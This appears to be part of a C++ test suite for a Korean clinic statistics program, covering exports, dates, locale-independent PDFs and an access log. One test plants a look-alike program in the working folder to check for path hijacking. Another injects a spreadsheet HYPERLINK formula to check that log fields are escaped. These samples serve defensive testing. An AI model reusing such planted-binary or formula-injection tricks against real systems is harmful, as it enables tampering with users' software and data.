    EXPECT_EQ(r.code, 0) << r.err;
    EXPECT_FALSE(r.err.contains(warning)) << r.err;
}

// Every export keeps a Hangul file name in a Hangul folder, whatever the locale (this test runs
// under C.UTF-8 and ko_KR.UTF-8): the file is where the name says and nowhere else.
TEST(Headless, ExportsKeepHangulFileNames) {
    QTemporaryDir dir;
    const QString folder = dir.filePath(u"3월 보고"_qs);
    ASSERT_TRUE(QDir().mkpath(folder));
    const QStringList income{u"--run"_qs, u"41"_qs, u"--from"_qs, u"2026-03-01"_qs, u"--to"_qs, u"2026-03-31"_qs};
    struct Case {
        QString file;
        QStringList args;
    };
    const std::vector<Case> cases = {
        {u"진료비 수입.csv"_qs, income},
        {u"진료비 수입.pdf"_qs, income},
        {u"진료비 수입.xlsx"_qs, income},
        {u"청구 그래프.png"_qs,
         {u"--run"_qs, u"51"_qs, u"--year"_qs, u"2026"_qs, u"--month"_qs, u"03"_qs, u"--graph"_qs, u"5"_qs}},
    };
    for (const Case& c : cases) {
        const QString file = QDir(folder).filePath(c.file);
        const ProcessResult r =
            stats(QStringList{u"--app-dir"_qs, testClinic()} + c.args + QStringList{u"--export"_qs, file});
        EXPECT_EQ(r.code, 0) << c.file << r.err;
        EXPECT_GT(QFileInfo(file).size(), 0) << c.file;
    }
    QStringList written = QDir(folder).entryList(QDir::Files, QDir::Name);
    QStringList wanted;
    for (const Case& c : cases)
        wanted << c.file;
    wanted.sort();
    EXPECT_EQ(written, wanted);
}

// Exports take names as long as the system allows (255 bytes): a temporary name made from a
// long name is cut short, never too long.
TEST(Headless, ExportsTakeTheLongestFileNames) {
    QTemporaryDir dir;
    const QString base = QString(82, u'가') + u"ab"_qs; // 248 bytes of UTF-8
    const QStringList income{u"--run"_qs, u"41"_qs, u"--from"_qs, u"2026-03-01"_qs, u"--to"_qs, u"2026-03-31"_qs};
    for (const char* extension : {".csv", ".pdf", ".xlsx"}) {
        const QString file = dir.filePath(base + QString::fromUtf8(extension));
        ASSERT_LE(QFile::encodeName(QFileInfo(file).fileName()).size(), 255);
        const ProcessResult r =
            stats(QStringList{u"--app-dir"_qs, testClinic()} + income + QStringList{u"--export"_qs, file});
        EXPECT_EQ(r.code, 0) << extension << r.err;
        EXPECT_GT(QFileInfo(file).size(), 0) << extension;
    }
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden).size(), 3)
        << QDir(dir.path()).entryList(QDir::Files | QDir::Hidden).join(u' ');
}

// The program's clock: MARVANE_TODAY names the day a run takes as today (every test runs on one
// day so). The year list runs ten years either way of that day, so a run of a year is taken or
// refused by it, never by the computer's date; a batch without --year and --month runs for the
// month before it; and a year in the list gives the same table whatever the day.
TEST(Headless, TheProgramsClockNamesTheDay) {
    QTemporaryDir out;
    auto statsOn = [](const char* today, const QStringList& args) {
        QProcess p;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert(u"MARVANE_TODAY"_qs, QString::fromUtf8(today));
        p.setProcessEnvironment(env);
        p.start(QStringLiteral(STATS_BINARY), args);
        p.waitForFinished(60000);
        return ProcessResult{p.exitStatus() == QProcess::NormalExit ? p.exitCode() : -1,
                             QString::fromUtf8(p.readAllStandardOutput()), QString::fromUtf8(p.readAllStandardError())};
    };
    const struct {
        const char* today;
        const char* year;
        bool taken;
    } cases[] = {
        {"2026-12-12", "2036", true},  {"2026-12-12", "2037", false}, {"2026-12-12", "2016", true},
        {"2026-12-12", "2015", false}, {"2035-12-31", "2025", true},  {"2036-01-01", "2025", false},
        {"2036-01-01", "2046", true},  {"2036-12-31", "2026", true},  {"2037-01-01", "2026", false},
    };
    for (const auto& c : cases) {
        const QString today = QString::fromUtf8(c.today), year = QString::fromUtf8(c.year);
        const QString csv = out.filePath(today + u'-' + year + u".csv"_qs);
        const ProcessResult r = statsOn(c.today, {u"--app-dir"_qs, testClinic(), u"--run"_qs, u"42"_qs, u"--year"_qs,
                                                  year, u"--month"_qs, u""_qs, u"--export"_qs, csv});
        const int first = today.left(4).toInt() - 10;
        if (c.taken) {
            // Taken: the report runs, or (a year the demo clinic holds no visits of) names the file.
            EXPECT_TRUE(r.code == 0 || r.err.contains(u"파일이 없습니다"_qs)) << c.today << " " << c.year << r.err;
            EXPECT_FALSE(r.err.contains(u"검색년"_qs)) << c.today << " " << c.year << r.err;
        } else {
            EXPECT_NE(r.code, 0) << c.today << " " << c.year;
            EXPECT_TRUE(r.err.contains(
                QStringLiteral("검색년 '%1' 은(는) 목록(%2년~%3년)에 없습니다").arg(year).arg(first).arg(first + 20)))
                << c.today << " " << c.year << r.err;
            EXPECT_FALSE(QFile::exists(csv));
        }
    }
    // 2025 asked on its last day in the list gives what it gives today.
    const QString now = out.filePath(u"now.csv"_qs);
    ASSERT_EQ(stats({u"--app-dir"_qs, testClinic(), u"--run"_qs, u"42"_qs, u"--year"_qs, u"2025"_qs, u"--month"_qs,
                     u""_qs, u"--export"_qs, now})
                  .code,
              0);
    QFile a(now), b(out.filePath(u"2035-12-31-2025.csv"_qs));
    ASSERT_TRUE(a.open(QIODevice::ReadOnly) && b.open(QIODevice::ReadOnly));
    EXPECT_TRUE(a.readAll() == b.readAll());
    // A batch on its own runs for the month before the day.
    QFile batch(out.filePath(u"month.batch"_qs));
    ASSERT_TRUE(batch.open(QIODevice::WriteOnly));
    batch.write("--run 99 --export none.csv\n");
    batch.close();
    const ProcessResult b37 = statsOn("2037-01-15", {u"--app-dir"_qs, testClinic(), u"--batch"_qs, batch.fileName(),
                                                     u"--out"_qs, out.filePath(u"batch"_qs)});
    EXPECT_TRUE(b37.out.contains(u"2036년 12월"_qs)) << b37.out;

    // In the program: the computer's date unless the clock is set; a session's own day first.
    const QByteArray set = qgetenv("MARVANE_TODAY");
    qunsetenv("MARVANE_TODAY");
    EXPECT_EQ(core::programToday(), QDate::currentDate());
    qputenv("MARVANE_TODAY", "2036-02-29");
    EXPECT_EQ(core::programToday(), QDate(2036, 2, 29));
    core::Session session;
    EXPECT_EQ(session.today(), QDate(2036, 2, 29));
    session.setToday(QDate(2030, 5, 5));
    EXPECT_EQ(session.today(), QDate(2030, 5, 5));
    qputenv("MARVANE_TODAY", "not a day");
    EXPECT_EQ(core::programToday(), QDate::currentDate());
    if (set.isNull())
        qunsetenv("MARVANE_TODAY");
    else
        qputenv("MARVANE_TODAY", set);
}

// Where the system cannot tell which program runs (no /proc), the launcher looks for the full
// program where the package installs it, never in the current folder (where anyone may have put
// a program of that name). Hiding /proc takes the administrator and a mount namespace.
TEST(Headless, WithoutProcTheLauncherNeverRunsAProgramOfTheCurrentFolder) {
    if (::geteuid() != 0 || QStandardPaths::findExecutable(u"unshare"_qs).isEmpty())
        GTEST_SKIP() << "hiding /proc takes root and unshare";
    QTemporaryDir dir;
    const QString marker = dir.filePath(u"ran"_qs), planted = dir.filePath(u"marvane-stats-window"_qs);
    QFile f(planted);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write("#!/bin/sh\ntouch '" + QFile::encodeName(marker) + "'\n");
    f.close();
    ASSERT_TRUE(f.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    const QString script =
        u"mount -t tmpfs none /proc && cd '%1' && exec '%2' --app-dir '%3' --run 41 --from "
        "2026-03-01 --to 2026-03-05 --export '%1/r.pdf'"_qs.arg(dir.path(), QStringLiteral(STATS_BINARY), testClinic());
    const ProcessResult r = runProgram(u"unshare"_qs, {u"-m"_qs, u"sh"_qs, u"-c"_qs, script});
    EXPECT_FALSE(QFileInfo::exists(marker)) << "the program of the current folder ran";
    EXPECT_EQ(r.code, 1) << r.err;
    // It names the installed program it could not start, by its whole path.
    EXPECT_TRUE(r.err.contains(u" /"_qs) && r.err.contains(u"/marvane-stats-window"_qs) &&
                r.err.contains(u"시작할 수 없습니다"_qs))
        << r.err;
}

// A printout written on a Korean desktop is the one written under C.UTF-8: the same fonts (the
// Nanum font chosen, never a fallback) and the same text, for a list, composed charts and the
// psychiatric statements.
TEST(Headless, PdfIsTheSameInEveryLocale) {
    QTemporaryDir dir;
    const std::vector<QStringList> runs = {
        {u"--run"_qs, u"33"_qs},
        {u"--run"_qs, u"11"_qs, u"--from"_qs, u"2026-03-09"_qs, u"--to"_qs, u"2026-03-09"_qs},
        {u"--run"_qs, u"55"_qs, u"--year"_qs, u"2026"_qs, u"--month"_qs, u"03"_qs},
    };
    for (const QStringList& run : runs) {
        QStringList fonts[2];
        QString texts[2];
        const char* locales[2] = {"C.UTF-8", "ko_KR.UTF-8"};
        for (int l = 0; l < 2; ++l) {
            const QString pdf = dir.filePath(run[1] + u'-' + QString::fromLatin1(locales[l]) + u".pdf"_qs);
            QProcess p;
            QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
            env.insert(u"LANG"_qs, QString::fromLatin1(locales[l]));
            env.insert(u"LC_ALL"_qs, QString::fromLatin1(locales[l]));
            p.setProcessEnvironment(env);
            p.start(QStringLiteral(STATS_BINARY),
                    QStringList{u"--app-dir"_qs, testClinic()} + run + QStringList{u"--export"_qs, pdf});
            ASSERT_TRUE(p.waitForFinished(60000));
            ASSERT_EQ(p.exitCode(), 0) << run.join(u' ') << QString::fromUtf8(p.readAllStandardError());
            fonts[l] = pdfFonts(pdf);
            texts[l] = pdfText(pdf);
        }
        EXPECT_TRUE(!fonts[0].isEmpty() && fonts[0].filter(u"Nanum"_qs) == fonts[0]) << fonts[0].join(u' ');
        EXPECT_EQ(fonts[1], fonts[0]) << run.join(u' ');
        EXPECT_GT(texts[0].trimmed().size(), 20) << run.join(u' ');
        EXPECT_EQ(texts[1], texts[0]) << run.join(u' ');
    }
}

// A printout's title names what is printed: the view chosen by --view and the period the report
// read (a whole year without a month), in the PDF and in the Excel title row.
TEST(Headless, TitlesNameTheViewAndPeriodPrinted) {
    QTemporaryDir dir;
    struct Case {
        QStringList args;
        const char *wanted, *unwanted;
    };
    const std::vector<Case> cases = {
        {{u"--run"_qs, u"41"_qs, u"--from"_qs, u"2026-03-02"_qs, u"--to"_qs, u"2026-03-02"_qs, u"--view"_qs, u"1"_qs},
         "진료비수입 보고",
         "진료비수입 현황"},
        {{u"--run"_qs, u"22"_qs, u"--from"_qs, u"2026-03-01"_qs, u"--to"_qs, u"2026-03-31"_qs, u"--fee-items"_qs,
          u"AA154"_qs, u"--view"_qs, u"1"_qs},
         "수가별 수가사용 현황",
         "일자별"},
        {{u"--run"_qs, u"42"_qs, u"--year"_qs, u"2026"_qs, u"--month"_qs, u"03"_qs, u"--view"_qs, u"2"_qs},
         "2026년 03월 진료비수입 현황 [보험]",
         "[합계]"},
        {{u"--run"_qs, u"42"_qs, u"--year"_qs, u"2025"_qs, u"--month"_qs, u""_qs},
         "2025년 진료비수입 현황 [합계]",
         "2026년"},
    };
    int n = 0;
    for (const Case& c : cases) {
        const QString pdf = dir.filePath(QStringLiteral("%1.pdf").arg(++n));
        const ProcessResult r =
            stats(QStringList{u"--app-dir"_qs, testClinic()} + c.args + QStringList{u"--export"_qs, pdf});
        ASSERT_EQ(r.code, 0) << c.args.join(u' ') << r.err;
        const QString text = pdfText(pdf).simplified();
        EXPECT_TRUE(text.contains(QString::fromUtf8(c.wanted))) << c.wanted << "\n" << text.left(200);
        EXPECT_FALSE(text.contains(QString::fromUtf8(c.unwanted))) << c.unwanted << "\n" << text.left(200);
    }
}

// ---------------------------------------------------------------- access log

namespace {

QString logOf(const QString& folder) {
    return accessLogFile(folder, QDate::currentDate().year());
}

QByteArray contentOf(const QString& path) {
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// The log's lines after its header, as fields.
QList<QStringList> logLines(const QString& file) {
    QFile f(file);
    if (!f.open(QIODevice::ReadOnly)) return {};
    const QByteArray all = f.readAll();
    EXPECT_TRUE(all.startsWith(accessLogHeader())) << file;
    QList<QStringList> rows = parseCsv(QString::fromUtf8(all));
    if (!rows.isEmpty()) rows.removeFirst();
    return rows;
}

// Runs the program with the user's data folder in `data`.
ProcessResult statsWithData(const QString& data, const QStringList& args) {
    QProcess p;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(u"XDG_DATA_HOME"_qs, data);
    p.setProcessEnvironment(env);
    p.start(QStringLiteral(STATS_BINARY), args);
    p.waitForFinished(60000);
    return {p.exitCode(), QString::fromUtf8(p.readAllStandardOutput()), QString::fromUtf8(p.readAllStandardError())};
}

} // namespace

TEST(AccessLog, FieldsAreQuotedAndFormulasKeptAsText) {
    AccessRecord r;
    r.when = QDateTime(QDate(2026, 3, 5), QTime(9, 7, 1));
    r.reportId = 41;
    r.report = u"진료비수입"_qs;
    r.conditions = {u"2026-03-01~2026-03-05"_qs, u"전체"_qs, u"=HYPERLINK(\"x\")"_qs};
    r.rows = 12;
    r.action = Access::Export;
    r.target = u"/home/김 간호사/3월, \"수입\".csv"_qs;
    const QByteArray line = accessLogLine(r, u"nurse"_qs, u"desk-1"_qs);
    EXPECT_TRUE(line.endsWith("\r\n"));
    EXPECT_EQ(line.count('\n'), 1);
    // A formula-like field that needs quotes has its apostrophe inside them, as the CSV export
    // writes it (outside them the line is no valid CSV).
    EXPECT_TRUE(line.contains(",\"'=HYPERLINK(\"\"x\"\")\",")) << line.constData();
    const QList<QStringList> rows = parseCsv(QString::fromUtf8(line));
    ASSERT_EQ(rows.size(), 1);
    EXPECT_EQ(rows[0], (QStringList{u"2026-03-05 09:07:01"_qs, u"nurse"_qs, u"desk-1"_qs, u"41"_qs, u"진료비수입"_qs,
                                    u"2026-03-01~2026-03-05"_qs, u"전체"_qs, u"'=HYPERLINK(\"x\")"_qs, u"12"_qs,
                                    u"내보내기"_qs, r.target}));
    // A line break in a field stays inside its quotes: still one record.
    r.target = u"a\nb"_qs;
    EXPECT_EQ(parseCsv(QString::fromUtf8(accessLogLine(r, u"u"_qs, u"h"_qs))).size(), 1);
    // The words the log's readers look for, each action its own.
    const std::pair<Access, const char*> actions[] = {
        {Access::Run, "조회"}, {Access::Print, "인쇄"}, {Access::Export, "내보내기"}, {Access::Convert, "변환"}};
    for (const auto& [action, text] : actions)
        EXPECT_EQ(accessActionText(action), QString::fromUtf8(text)) << int(action);
}

// A line cut short (by a full disk; here by the file-size limit, which cuts a write the same way)
// is told by the error that cut it, not as an input-output error, and the next line starts on a
// line of its own instead of being glued to the fragment.
TEST(AccessLog, ALineCutShortIsToldAndTheNextStartsOnItsOwn) {
    QTemporaryDir dir;
    const QString log = dir.filePath(u"access.csv"_qs);
    const QByteArray head = "head\r\n", line = QByteArray(100, 'x') + "\r\n";
    ASSERT_EQ(core::platform::appendLine(log, head, line), 0);
    const qint64 size = QFileInfo(log).size();
    // In a child process whose files may grow by 50 bytes more.
    const pid_t child = ::fork();
    if (child == 0) {
        core::platform::ignoreFileSizeSignal();
        const struct rlimit limit = {rlim_t(size + 50), rlim_t(size + 50)};
        ::setrlimit(RLIMIT_FSIZE, &limit);
        ::_exit(core::platform::appendLine(log, head, line));
    }
    int status = 0;
    ASSERT_EQ(::waitpid(child, &status, 0), child);
    ASSERT_TRUE(WIFEXITED(status));
    EXPECT_EQ(WEXITSTATUS(status), EFBIG);
    EXPECT_EQ(QFileInfo(log).size(), size + 50); // the fragment
    EXPECT_TRUE(core::writeFailureReason(WEXITSTATUS(status)).contains(u"크기 제한"_qs));
    EXPECT_TRUE(core::writeFailureReason(ENOSPC).contains(u"디스크 공간"_qs));
    ASSERT_EQ(core::platform::appendLine(log, head, "next\r\n"), 0);
    const QByteArray all = contentOf(log);
    EXPECT_TRUE(all.endsWith(QByteArray(50, 'x') + "\r\nnext\r\n")) << all.right(80).constData();
    ASSERT_EQ(core::platform::appendLine(log, head, "last\r\n"), 0);
    EXPECT_TRUE(contentOf(log).endsWith("\r\nnext\r\nlast\r\n"));
}

// Why a file could not be written is told in words, never as a bare error number.
TEST(AccessLog, WriteFailuresAreToldInWords) {
    for (const int e : {ENOSPC, EFBIG, EACCES, EROFS, ENOENT, EISDIR, EIO, EINVAL, ENAMETOOLONG, ELOOP, EBUSY, EAGAIN,
                        EMFILE, ENOMEM, EXDEV, EPIPE, ESPIPE}) {
        const QString why = core::writeFailureReason(e);
        EXPECT_FALSE(why.isEmpty()) << e;
        EXPECT_FALSE(why.contains(QRegularExpression(u"[0-9]"_qs))) << e << ": " << why.toStdString();
    }
}

// A headless run leaves the run's line and the export's; a batch leaves both for every line.
// The log names the period a report read: a claim report its claim month (with the date its
// prices are taken on, when it has one), a report over dates its date range.
TEST(AccessLog, ClaimReportsNameTheMonthTheyRead) {
    units::registerAll();
    QueryState q;
    q.comboY.items = {u"2025년"_qs, u"2026년"_qs};
    q.comboY.index = 1;
    q.comboM.items = {QString(), u"01월"_qs, u"02월"_qs, u"03월"_qs};
    q.comboM.index = 3;
    q.dateS = QDate(2026, 3, 1);
    q.dateE = QDate(2026, 3, 31);
    const struct {
        int report;
        const char* period;
    } cases[] = {{55, "2026년 03월 (기준일 2026-03-01)"}, {51, "2026년 03월"}, {41, "2026-03-01~2026-03-31"}};
    for (const auto& c : cases)
        EXPECT_EQ(runConditions(q, c.report).period, QString::fromUtf8(c.period)) << c.report;
}

TEST(AccessLog, HeadlessRunsAndBatchesLeaveTheirLines) {
    ClinicCopy clinic;
    QTemporaryDir out, data;
    const QString csv = out.filePath(u"수입.csv"_qs);
    const ProcessResult r =
        statsWithData(data.path(), {u"--app-dir"_qs, clinic.path(), u"--run"_qs, u"41"_qs, u"--from"_qs,
                                    u"2026-03-01"_qs, u"--to"_qs, u"2026-03-05"_qs, u"--chart-no"_qs, u"500001"_qs,
                                    u"--department"_qs, u"03.산부인과"_qs, u"--export"_qs, csv});
    ASSERT_EQ(r.code, 0) << r.err;
    EXPECT_TRUE(r.err.isEmpty()) << r.err;
    const QString log = logOf(clinic.path());
    QList<QStringList> lines = logLines(log);
    ASSERT_EQ(lines.size(), 2);
    for (const QStringList& l : lines) {
        ASSERT_EQ(l.size(), 11) << l.join(u'|');
        EXPECT_TRUE(QDateTime::fromString(l[0], u"yyyy-MM-dd HH:mm:ss"_qs).isValid()) << l[0];
        EXPECT_FALSE(l[1].isEmpty());
        EXPECT_FALSE(l[2].isEmpty());
        EXPECT_EQ(l.mid(3, 5), (QStringList{u"41"_qs, u"진료비수입"_qs, u"2026-03-01~2026-03-05"_qs, u"03.산부인과"_qs,
                                            u"500001"_qs}));
        EXPECT_EQ(l[8], lines[0][8]);
    }
    EXPECT_EQ(lines[0][9], u"조회"_qs);
    EXPECT_TRUE(lines[0][10].isEmpty());
    EXPECT_EQ(lines[1][9], u"내보내기"_qs);
    EXPECT_EQ(lines[1][10], QFileInfo(csv).absoluteFilePath());
    // The log and its folder are the user's alone when the program made them.
    EXPECT_EQ(QFile::permissions(log) & (QFileDevice::ReadGroup | QFileDevice::ReadOther), 0);
    EXPECT_EQ(QFileInfo(QFileInfo(log).absolutePath()).permissions() & (QFileDevice::ExeGroup | QFileDevice::ExeOther),
              0);

    QFile batch(out.filePath(u"month.batch"_qs));
    ASSERT_TRUE(batch.open(QIODevice::WriteOnly));
    batch.write("--run 41 --from 2026-03-01 --to 2026-03-02 --export a.csv\n"
                "--run 99 --export b.csv\n" // refused before it runs: no line
                "--run 42 --year 2026 --export c.csv\n");
    batch.close();
    const ProcessResult b = statsWithData(data.path(), {u"--app-dir"_qs, clinic.path(), u"--batch"_qs, batch.fileName(),
                                                        u"--out"_qs, out.filePath(u"month"_qs)});
    EXPECT_EQ(b.code, 1) << b.out << b.err;
    lines = logLines(log);
    ASSERT_EQ(lines.size(), 6);
    QStringList done;
    for (qsizetype i = 2; i < lines.size(); ++i)
        done << lines[i][3] + u' ' + lines[i][9];
    EXPECT_EQ(done, (QStringList{u"41 조회"_qs, u"41 내보내기"_qs, u"42 조회"_qs, u"42 내보내기"_qs}));
    EXPECT_EQ(lines[5][10], QDir(out.filePath(u"month"_qs)).absoluteFilePath(u"c.csv"_qs));
}

// A clinic folder whose log cannot be written: the log goes to the user's data folder and the
// user is told once; when that fails too, told once, and the work goes on.
TEST(AccessLog, AFolderThatCannotBeWrittenFallsBackAndSaysSoOnce) {
    ClinicCopy clinic;
    QTemporaryDir own;
    // A file where the log folder should be: no account, the administrator's neither, can make it.
    QFile blocker(clinic.dir.filePath(u"log"_qs));
    ASSERT_TRUE(blocker.open(QIODevice::WriteOnly));
    blocker.close();
    core::Session s;
    s.setAppPath(clinic.path());
    setAccessLogFallbackFolder(own.path());
    resetAccessLogNotices();
    AccessRecord r;
    r.report = u"진료비수입"_qs;
    const QString first = logAccess(s, r);
    EXPECT_TRUE(first.contains(logOf(own.path()))) << first;
    EXPECT_TRUE(first.contains(logOf(clinic.path()))) << first;
    EXPECT_EQ(logAccess(s, r), QString());
    EXPECT_EQ(logLines(logOf(own.path())).size(), 2);
    EXPECT_EQ(QFileInfo(own.filePath(u"log"_qs)).permissions() & (QFileDevice::ReadGroup | QFileDevice::ReadOther), 0);

    QFile ownBlocker(own.filePath(u"blocked"_qs));
    ASSERT_TRUE(ownBlocker.open(QIODevice::WriteOnly));
    ownBlocker.close();
    setAccessLogFallbackFolder(own.filePath(u"blocked"_qs));
    resetAccessLogNotices();
    const QString failed = logAccess(s, r);
    EXPECT_TRUE(failed.contains(u"쓰지 못했습니다"_qs) && failed.contains(u"계속"_qs)) << failed;
    EXPECT_EQ(logAccess(s, r), QString());
    setAccessLogFallbackFolder(QString());
    resetAccessLogNotices();

    // The program says it once for the run and its export, and the export is written.
    QTemporaryDir data, out;
    const QString csv = out.filePath(u"r.csv"_qs);
    const ProcessResult p =
        statsWithData(data.path(), {u"--app-dir"_qs, clinic.path(), u"--run"_qs, u"41"_qs, u"--from"_qs,
                                    u"2026-03-01"_qs, u"--to"_qs, u"2026-03-02"_qs, u"--export"_qs, csv});
    EXPECT_EQ(p.code, 0) << p.err;
    EXPECT_TRUE(QFileInfo::exists(csv));
    EXPECT_EQ(p.err.count(u"접근 기록"_qs), 1) << p.err;
    EXPECT_EQ(logLines(logOf(data.filePath(u"Marvane/marvane-stats"_qs))).size(), 2) << p.err;
}
